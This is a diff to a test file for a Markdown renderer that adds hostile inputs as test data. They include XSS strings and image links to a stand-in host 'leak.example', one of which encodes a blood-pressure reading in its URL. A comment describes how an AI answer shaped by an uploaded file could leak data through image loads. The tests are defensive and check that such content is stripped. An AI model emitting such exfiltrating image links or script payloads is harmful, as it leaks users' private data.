@@ -16,9 +16,15 @@ describe('renderMarkdownBlock', () => {
   it.each([
     ['<script>alert(1)</script>', '<script>alert(1)</script>'],
     ['<img src=x onerror=alert(1)>', '<img src=x onerror=alert(1)>'],
-  ])('raw HTML %s stays text', (md, text) => {
+    // An image names a host an answer shaped by an uploaded file may choose: only its alt text is shown.
+    ['![血压记录](http://leak.example/?q=%E8%A1%80%E5%8E%8B140)', '血压记录'],
+    ['![](https://leak.example/pixel.gif)', ''],
+    ['[![图](https://leak.example/a.png)](https://example.com/)', '图'],
+  ])('hostile %s stays text, nothing to fetch', (md, text) => {
+    const html = renderMarkdownBlock(md)!;
+    expect(html).not.toContain('leak.example');
     const host = dom(md);
-    expect(host.querySelector('script, img')).toBeNull();
+    expect(host.querySelector('script, img, picture, source')).toBeNull();
     expect(host.textContent?.trim()).toBe(text);
   });
 
@@ -32,6 +38,8 @@ describe('renderMarkdownBlock', () => {
   ])('link %s → %s', (md, href) => {
     const a = dom(md).querySelector('a');
     expect(a?.getAttribute('href') ?? null).toBe(href);
+    // Opened apart from the app, with no handle back to it.
+    if (a) expect([a.getAttribute('target'), a.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
   });
 
   it('an image from a script address is not kept', () => {
